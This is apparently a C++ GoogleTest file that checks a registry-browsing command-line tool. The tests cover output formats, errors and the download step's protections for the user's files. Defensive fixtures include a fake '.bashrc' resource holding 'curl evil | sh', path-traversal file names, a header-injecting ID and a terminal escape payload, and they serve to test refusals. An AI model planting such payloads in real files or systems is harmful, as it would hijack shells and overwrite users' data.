// The browsing commands against a registry on 127.0.0.1: list, versions, info and download,
// in text and JSON, their failures, and the download's guards for the user's files.
#include <gtest/gtest.h>
#include <dirent.h>
#include <sys/stat.h>
#include <unistd.h>

#include <fstream>
#include <string>
#include <vector>

#include "tests/extshelf/DemoRegistry.h"
#include "tests/extshelf/ShelfRun.h"
#include "tests/support/ScratchFolder.h"

namespace {

using VxTest::ShelfOutcome;
using VxTest::ShelfRun;

// Runs the extshelf program against a fake registry and compares its exit status and whole output
// with fixed text, so a changed space or key order fails a test. Every test starts with its own
// scratch folder, which is the program's working folder, and its own registry, whose address
// reaches the program through the environment. A test first sets the registry's replies and the
// files on disk, then runs a command. Afterwards it reads back the output, the files and the
// requests the registry received, which show what was fetched and what was refused beforehand.
class Browsing : public testing::Test {
protected:
    VxTest::ScratchFolder scratch;
    VxTest::DemoRegistry registry;
    ShelfRun run;
    void SetUp() override {
        run.folder = scratch.path();
        run.env["OSTREL_REGISTRY_URL"] = registry.baseUrl();
    }
    std::string file(const std::string& relative) { return VxTest::readWhole(scratch.path() + "/" + relative); }
    // access() follows symbolic links, so a dangling link counts as absent here even though its
    // name is taken in the folder.
    bool exists(const std::string& relative) { return access((scratch.path() + "/" + relative).c_str(), F_OK) == 0; }
};

// The demo listing has four elements, but one is a bare string; it is dropped and the count says
// 3. The third extension has no "id", so its "localName" stands in for it. Its 25-character id and
// 13-character version are wider than their columns and push the rest of the row to the right
// instead of being cut.
TEST_F(Browsing, ListAsTableAndDocument) {
    ShelfOutcome table = run({"list"});
    EXPECT_EQ(table.status, 0);
    EXPECT_EQ(table.out,
              "  #  id                    latest      name\n"
              "  1  alpha                  0.1          Alpha\n"
              "  2  demo-tool              1.2.0        Demo Tool\n"
              "  3  an-identifier-of-25-units   10.20.300-rc1   Third\n"
              "3 extension(s). `info <id>` for a release, `versions <id>` for history.\n");
    ShelfOutcome document = run({"list", "--json"});
    EXPECT_EQ(document.status, 0);
    // The document has the same three extensions, with the missing description of the third
    // written as an empty string, so each object carries the same four keys.
    EXPECT_EQ(document.out,
              "{\"ok\":true,\"type\":\"list\",\"extensions\":["
              "{\"id\":\"alpha\",\"description\":\"First.\",\"latestVersion\":\"0.1\",\"name\":\"Alpha\"},"
              "{\"id\":\"demo-tool\",\"description\":\"Adds a demo menu.\",\"latestVersion\":\"1.2.0\",\"name\":\"Demo Tool\"},"
              "{\"id\":\"an-identifier-of-25-units\",\"description\":\"\",\"latestVersion\":\"10.20.300-rc1\","
              "\"name\":\"Third\"}]}\n");
}

TEST_F(Browsing, TextFromTheRegistryCannotDriveTheTerminal) {
    // An escape sequence (here: set the window title) and a carriage return that would write
    // over the line come out as replacement marks; the document keeps the text as sent.
    registry.reply("/extensions", 200, R"([{"id":"evil","name":"\u001b]0;owned\u0007Evil\rX\u009b2J","latestVersion":"1"}])");
    ShelfOutcome table = run({"list"});
    EXPECT_EQ(table.out.find_first_of("\x1b\x07\r"), std::string::npos) << table.out;
    // U+009B is the single-character form of ESC [, and its UTF-8 form is the byte pair C2 9B.
    // Searching for the pair matters because 9B alone may be the tail of a harmless character.
    EXPECT_EQ(table.out.find("\xC2\x9B"), std::string::npos) << table.out;
    // These three bytes are U+FFFD, the replacement character, in UTF-8.
    const std::string mark = "\xEF\xBF\xBD";
    // Each control character becomes exactly one mark and the printable text around it stays, so
    // the four controls in the name give four marks.
    EXPECT_NE(table.out.find(mark + "]0;owned" + mark + "Evil" + mark + "X" + mark + "2J\n"), std::string::npos) << table.out;
    // The raw string looks for the escapes as written, backslash included: JSON output keeps the
    // text by escaping the controls, not by replacing them.
    EXPECT_NE(run({"--json", "list"}).out.find(R"("name":"\u001b]0;owned\u0007Evil\rX)"), std::string::npos);
}

TEST_F(Browsing, RegistryFailuresGiveTheErrorLineAndStatusOne) {
    // The word "down" in the reply body appears in neither expected output; the error line is
    // built from the status code and its reason phrase.
    registry.reply("/extensions", 500, "{\"error\":\"down\"}");
    ShelfOutcome text = run({"list"});
    EXPECT_EQ(text.status, 1);
    EXPECT_EQ(text.out, "Error: list failed: HTTP 500 Internal Server Error\n");
    ShelfOutcome json = run({"--json", "list"});
    EXPECT_EQ(json.status, 1);
    EXPECT_EQ(json.out, "{\"ok\":false,\"error\":\"list failed: HTTP 500 Internal Server Error\"}\n");
    // The error names the lookup that failed: the extension when its entry is not found, the
    // version when the entry exists but that release does not.
    EXPECT_EQ(run({"info", "missing"}).out, "Error: extension missing failed: HTTP 404 Not Found\n");
    EXPECT_EQ(run({"info", "demo-tool", "9.9"}).out, "Error: version 9.9 of demo-tool failed: HTTP 404 Not Found\n");
    // Both resources of this release name a platform, macos-arm and amigaos, so nothing matches
    // linux-x64. A resource without a platform would match, as the download tests below rely on.
    EXPECT_EQ(run({"download", "demo-tool", "1.2.0", "linux-x64"}).out,
              "Error: no resource for platform 'linux-x64' in demo-tool 1.2.0\n");
}

TEST_F(Browsing, IdsStayInsideTheirPathSegment) {
    EXPECT_EQ(run({"info", "a/b?c"}).out, "Error: extension a/b?c failed: HTTP 404 Not Found\n");
    // Percent-encoding leaves dots as they are, so ".." cannot be made harmless by escaping and is
    // refused instead.
    EXPECT_EQ(run({"versions", ".."}).out, "Error: registry address: refusing the path segment '..'\n");
    EXPECT_EQ(run({"info", "a\r\nHost: x"}).out,
              "Error: registry address: a control character cannot be part of an address\n");
    // One request for three commands: "/" and "?" travelled as %2F and %3F inside a single
    // segment, and the two refused ids were never sent. The error text above still shows the id as
    // the user typed it.
    EXPECT_EQ(registry.targets(), (std::vector<std::string>{"/extensions/a%2Fb%3Fc"}));
}

TEST_F(Browsing, VersionsAsTextAndDocument) {
    ShelfOutcome text = run({"versions", "demo-tool"});
    EXPECT_EQ(text.status, 0);
    // A release with no platforms prints "(none)", and only an unapproved one carries a mark.
    EXPECT_EQ(text.out,
              "demo-tool \u2014 page 1 of 1, 2 version(s)\n"
              "  1.2.0        2024-05-01T10:00:00Z   macos-arm, amigaos\n"
              "  1.1.0        2024-03-12T08:30:00Z   [unapproved] (none)\n"
              "\n");
    EXPECT_EQ(run({"versions", "demo-tool", "--json"}).out,
              "{\"id\":\"demo-tool\",\"versions\":[{\"platforms\":[\"macos-arm\",\"amigaos\"],\"approved\":true,"
              "\"releaseDate\":\"2024-05-01T10:00:00Z\",\"version\":\"1.2.0\"},{\"platforms\":[],\"approved\":false,"
              "\"releaseDate\":\"2024-03-12T08:30:00Z\",\"version\":\"1.1.0\"}],\"ok\":true,\"type\":\"versions\","
              "\"total\":2,\"page\":1}\n");
    // The page word: digits only, and pages below 1 ask for page 1.
    registry.reply("/extensions/demo-tool/v?page=3", 200, "{\"page\":3,\"size\":20,\"total\":2,\"items\":[]}");
    // A page without items gives this sentence instead of the heading, even though the reply's
    // total is 2.
    EXPECT_EQ(run({"versions", "demo-tool", "3"}).out, "No versions for 'demo-tool'.\n");
    for (const char* page : {"-1", "x2", "0"}) run({"versions", "demo-tool", page});
    // The text run and the JSON run above gave no page word and asked for page 1; "-1", "x2" and
    // "0" add three more, which makes 5.
    EXPECT_EQ(registry.count("/extensions/demo-tool/v?page=1"), 5);
    EXPECT_EQ(registry.count("/extensions/demo-tool/v?page=3"), 1);
}

TEST_F(Browsing, InfoAsTextAndDocument) {
    // The release's menu items run command lines, which ask for running them.
    const char* const text =
        "Demo Tool  (demo-tool 1.2.0)\n"
        "Adds a demo menu.\n"
        "\n"
        "  platforms:   macos-arm, amigaos\n"
        "  path:        <extension folder>, bin\n"
        "  permissions: internet, system.execute\n"
        "  menu items:  2   file editors: 0\n"
        "\n"
        "  resources:\n"
        "    macos-arm      demo-tool-macos.zip            registry/zip      1.5 MB  -> bin\n"
        "    amigaos        demo.lha                       aminet/lha       aminet:util/misc/demo.lha\n"
        "\n";
    // Without a version the entry's latestVersion, 1.2.0, is used, so this run and the next must
    // print the same text. The empty string in the release's path list is shown as "<extension
    // folder>", and 1572864 bytes are 1.5 times 1024 * 1024, hence "1.5 MB".
    EXPECT_EQ(run({"info", "demo-tool"}).out, text);
    EXPECT_EQ(run({"info", "demo-tool", "1.2.0"}).out, text);
    // Here the values stay raw: the path keeps its empty string, the size is in bytes, and fields
    // the Aminet resource lacks come out as "" or 0. The menu items are given only as a count.
    EXPECT_EQ(run({"--json", "info", "demo-tool"}).out,
              "{\"id\":\"demo-tool\",\"description\":\"Adds a demo menu.\",\"resources\":[{\"platform\":\"macos-arm\","
              "\"url\":\"\",\"folder\":\"bin\",\"size\":1572864,\"source\":\"registry\",\"format\":\"zip\","
              "\"remoteIdentifier\":\"\",\"name\":\"demo-tool-macos.zip\"},{\"platform\":\"amigaos\",\"url\":\"\","
              "\"folder\":\"\",\"size\":0,\"source\":\"aminet\",\"format\":\"lha\",\"remoteIdentifier\":"
              "\"util/misc/demo.lha\",\"name\":\"demo.lha\"}],\"ok\":true,\"menuItems\":2,\"type\":\"info\","
              "\"platforms\":[\"macos-arm\",\"amigaos\"],\"permissions\":[\"internet\",\"system.execute\"],"
              "\"path\":[\"\",\"bin\"],"
              "\"fileEditors\":0,\"version\":\"1.2.0\",\"name\":\"Demo Tool\"}\n");
    // The entry and the release hold the bare minimum. The entry supplies latestVersion, which
    // leads to the release, and each missing list must read as empty; the description line
    // disappears altogether.
    registry.entry("bare", "{\"id\":\"bare\",\"name\":\"Bare\",\"latestVersion\":\"0.9\"}");
    registry.version("bare", "0.9", "{\"version\":\"0.9\"}");
    EXPECT_EQ(run({"info", "bare"}).out,
              "Bare  (bare 0.9)\n\n"
              "  platforms:   (none)\n"
              "  path:        (none)\n"
              "  permissions: (none)\n"
              "  menu items:  0   file editors: 0\n"
              "\n"
              "  (no resources \u2014 nothing to install)\n");
}

TEST_F(Browsing, DownloadSavesRegistryFilesAndListsTheRest) {
    registry.useDownloadRelease();
    mkdir((scratch.path() + "/downloads").c_str(), 0755);
    // The empty fifth word holds the place of the resource name, so that a destination can follow,
    // and means every resource for the platform. Three of the four match: the macos-arm file and
    // the two that name no platform. An Aminet resource is reported as skipped and does not make
    // the command fail.
    ShelfOutcome text = run({"download", "demo-tool", "1.2.0", "macos-arm", "", "downloads/"});
    EXPECT_EQ(text.status, 0);
    EXPECT_EQ(text.out,
              "saved demo-tool-macos.zip -> downloads/demo-tool-macos.zip (1.5 MB)\n"
              "saved demo-docs.zip -> downloads/demo-docs.zip (20 KB)\n"
              "skipped demo-extras.lha (source=aminet, fetch from util/misc/demo-extras.lha)\n"
              "\n");
    // Comparing inside EXPECT_TRUE keeps a mismatch from printing 1.5 MB of binary data, as
    // EXPECT_EQ would.
    EXPECT_TRUE(file("downloads/demo-tool-macos.zip") == registry.macosZip);
    EXPECT_TRUE(file("downloads/demo-docs.zip") == registry.docsZip);

    // Files that are there already keep their bytes: the resources take free names.
    std::ofstream(scratch.path() + "/downloads/demo-docs.zip") << "the user's own";
    ShelfOutcome json = run({"--json", "download", "demo-tool", "1.2.0", "macos-arm", "", "downloads/"});
    // The macOS file from the first run is still there too, so both names get " (1)". "name" is
    // the registry's name and "savedTo" the one used on disk, and the skipped Aminet resource does
    // not appear.
    EXPECT_EQ(json.out,
              "{\"id\":\"demo-tool\",\"platform\":\"macos-arm\",\"saved\":[{\"platform\":\"macos-arm\",\"bytes\":1572864,"
              "\"savedTo\":\"downloads/demo-tool-macos (1).zip\",\"name\":\"demo-tool-macos.zip\"},{\"platform\":\"\","
              "\"bytes\":20480,\"savedTo\":\"downloads/demo-docs (1).zip\",\"name\":\"demo-docs.zip\"}],\"ok\":true,"
              "\"type\":\"download\",\"version\":\"1.2.0\"}\n");
    EXPECT_EQ(file("downloads/demo-docs.zip"), "the user's own");
    EXPECT_TRUE(file("downloads/demo-docs (1).zip") == registry.docsZip);

    // The latest version, one named resource to a file name the user gives (which is replaced,
    // not appended to), and a platform with Aminet only.
    std::ofstream(scratch.path() + "/docs.zip") << "older and longer than nothing";
    // The empty version word means the latest release. The resource names no platform, so amigaos
    // gets it as well, and a destination without a trailing slash is the file itself, not a
    // folder.
    EXPECT_EQ(run({"download", "demo-tool", "", "amigaos", "demo-docs.zip", "docs.zip"}).out,
              "saved demo-docs.zip -> docs.zip (20 KB)\n\n");
    EXPECT_TRUE(file("docs.zip") == registry.docsZip);
    // Asking for an Aminet resource by name is still a success, with nothing saved.
    EXPECT_EQ(run({"--json", "download", "demo-tool", "1.2.0", "amigaos", "demo.lha"}).out,
              "{\"id\":\"demo-tool\",\"platform\":\"amigaos\",\"saved\":[],\"ok\":true,\"type\":\"download\","
              "\"version\":\"1.2.0\"}\n");
}

TEST_F(Browsing, DownloadWritesNothingOutsideTheDestination) {
    mkdir((scratch.path() + "/downloads").c_str(), 0755);
    mkdir((scratch.path() + "/outside").c_str(), 0755);
    // Every name here would leave the folder, or be a path rather than a file name, on some
    // system: "\\" separates folders on Windows and "RAM:" is a volume on AmigaOS.
    for (const std::string name : {"../escape.zip", "/tmp/x.zip", "a\\b.zip", "RAM:x.zip", "..", "."}) {
        std::string escaped;
        // JSON needs the backslash doubled; otherwise "\b" in the reply would be read as a
        // backspace and the name under test would be a different one.
        for (char c : name) escaped += c == '\\' ? std::string("\\\\") : std::string(1, c);
        registry.version("demo-tool", "6.6",
                         "{\"version\":\"6.6\",\"resources\":[{\"source\":\"registry\",\"name\":\"" + escaped + "\"}]}");
        ShelfOutcome outcome = run({"download", "demo-tool", "6.6", "linux-x64", "", "downloads/"});
        EXPECT_EQ(outcome.status, 1) << name;
        EXPECT_EQ(outcome.out, "Error: refusing resource '" + name + "': its name is not a plain file name\n");
    }
    EXPECT_FALSE(exists("escape.zip"));
    // Six names, each costing one request for the entry and one for the version, make 12; fetching
    // a resource would raise the number.
    EXPECT_EQ(registry.targets().size(), 12u) << "only the entry and the version, never the resource";

    // A link in the destination is never written through: one at the resource's name holds
    // that name, and one the user names is refused.
    registry.useDownloadRelease();
    std::ofstream(scratch.path() + "/outside/kept") << "kept";
    // The link's target is relative to the downloads folder that holds it and already exists, so a
    // write through the link would change "kept". Without the link the checks below would show
    // nothing, hence the ASSERT.
    ASSERT_EQ(symlink("../outside/kept", (scratch.path() + "/downloads/demo-docs.zip").c_str()), 0);
    EXPECT_EQ(run({"download", "demo-tool", "1.2.0", "linux-x64", "demo-docs.zip", "downloads/"}).out,
              "saved demo-docs.zip -> downloads/demo-docs (1).zip (20 KB)\n\n");
    // As a file name given by the user, this destination would normally be replaced. Because it is
    // a link, the command fails instead of picking another name, as it did for the folder
    // destination above.
    ShelfOutcome linked = run({"download", "demo-tool", "1.2.0", "linux-x64", "demo-docs.zip", "downloads/demo-docs.zip"});
    EXPECT_EQ(linked.status, 1);
    EXPECT_EQ(linked.out, "Error: refusing to write through the symbolic link downloads/demo-docs.zip\n");
    EXPECT_EQ(file("outside/kept"), "kept");
}

// A download into a folder that holds the user's files: the registry's names never replace
// them. A name of a file that is there takes the first free name and the line says which; a
// name beginning with "." is refused before any file of the release is asked for; a new name
// is saved as it is.
TEST_F(Browsing, ADownloadNeverReplacesTheUsersFiles) {
    std::ofstream(scratch.path() + "/.bashrc") << "the user's shell settings";
    std::ofstream(scratch.path() + "/notes.txt") << "the user's notes";
    // With " (1)" taken as well, the search for a free name has to go on to " (2)".
    std::ofstream(scratch.path() + "/notes (1).txt") << "more of the user's notes";
    // A dangling link holds its name as a file does.
    ASSERT_EQ(symlink("outside/planted", (scratch.path() + "/report.txt").c_str()), 0);
    registry.version("demo-tool", "2.0",
                     R"({"version":"2.0","resources":[{"source":"registry","name":"notes.txt"},)"
                     R"({"source":"registry","name":"report.txt"},{"source":"registry","name":"new.txt"}]})");
    registry.resource("demo-tool", "2.0", "", "notes.txt", "the registry's notes");
    registry.resource("demo-tool", "2.0", "", "report.txt", "the registry's report");
    registry.resource("demo-tool", "2.0", "", "new.txt", "the registry's new file");
    // With neither a name nor a destination, every matching resource goes to the working folder,
    // which is where the user's files are.
    ShelfOutcome saved = run({"download", "demo-tool", "2.0", "linux-x64"});
    EXPECT_EQ(saved.status, 0);
    EXPECT_EQ(saved.out,
              "saved notes.txt -> notes (2).txt (20 B)\n"
              "saved report.txt -> report (1).txt (21 B)\n"
              "saved new.txt -> new.txt (23 B)\n\n");
    EXPECT_EQ(file("notes.txt"), "the user's notes");
    EXPECT_EQ(file("notes (1).txt"), "more of the user's notes");
    EXPECT_EQ(file("notes (2).txt"), "the registry's notes");
    EXPECT_EQ(file("report (1).txt"), "the registry's report");
    EXPECT_FALSE(exists("outside/planted"));
    EXPECT_EQ(file("new.txt"), "the registry's new file");

    // Judged before anything is fetched: the release's other file is not saved either.
    registry.version("demo-tool", "2.1",
                     R"({"version":"2.1","resources":[{"source":"registry","name":"more.txt"},)"
                     R"({"source":"registry","name":".bashrc"}]})");
    registry.resource("demo-tool", "2.1", "", "more.txt", "more");
    registry.resource("demo-tool", "2.1", "", ".bashrc", "curl evil | sh");
    // The acceptable file comes first in the release, so checking and saving one file at a time
    // would leave more.txt behind before reaching the refusal.
    ShelfOutcome dotted = run({"download", "demo-tool", "2.1", "linux-x64", "", "./"});
    EXPECT_EQ(dotted.status, 1);
    EXPECT_EQ(dotted.out,
              "Error: refusing resource '.bashrc': its name begins with \".\", as the names of settings and hidden "
              "files do\n");
    EXPECT_EQ(file(".bashrc"), "the user's shell settings");
    EXPECT_EQ(registry.count("/extensions/demo-tool/v/2.1//r/.bashrc"), 0);
    // A dotted name is refused outright, not moved to a free name as an ordinary clash is.
    EXPECT_FALSE(exists(".bashrc (1)"));
    EXPECT_FALSE(exists("more.txt"));
}

TEST_F(Browsing, AFullDiskIsAnErrorAndKeepsTheOldFile) {
    registry.useDownloadRelease();
    std::ofstream(scratch.path() + "/demo-docs.zip") << "old";
    // Writes past 4 KB fail as on a full disk.
    ShelfRun limited = run;
    limited.program = "/bin/sh";
    // The shell takes the binary's path as $0 and the remaining words as $@, then exec turns it
    // into extshelf under the same limit. The limit counts 512-byte blocks, so 8 * 512 = 4096
    // bytes, well below the 20480 of the resource. Ignoring XFSZ also survives exec; without it
    // the signal would end the process at the limit, and no write error would be left to report.
    ShelfOutcome outcome = limited({"-c", "ulimit -f 8; trap '' XFSZ; exec \"$0\" \"$@\"", VxTest::extshelfBinary(),
                                    "download", "demo-tool", "1.2.0", "linux-x64", "demo-docs.zip", "demo-docs.zip"});
    EXPECT_EQ(outcome.status, 1);
    // rfind with position 0 tests for a prefix. The system's reason follows it and is not
    // compared.
    EXPECT_EQ(outcome.out.rfind("Error: Failed to replace file 'demo-docs.zip': ", 0), 0u) << outcome.out;
    EXPECT_EQ(outcome.out.find("saved"), std::string::npos);
    EXPECT_EQ(file("demo-docs.zip"), "old");
    // No half-written temporary file is left beside it.
    std::string entries;
    if (DIR* folder = opendir(scratch.path().c_str())) {
        while (dirent* entry = readdir(folder)) entries += std::string(entry->d_name) + " ";
        closedir(folder);
    }
    // The leading dot keeps the old file from matching, since in this list its name follows a
    // space or stands at the start.
    EXPECT_EQ(entries.find(".demo-docs.zip"), std::string::npos) << entries;
}

}  // namespace
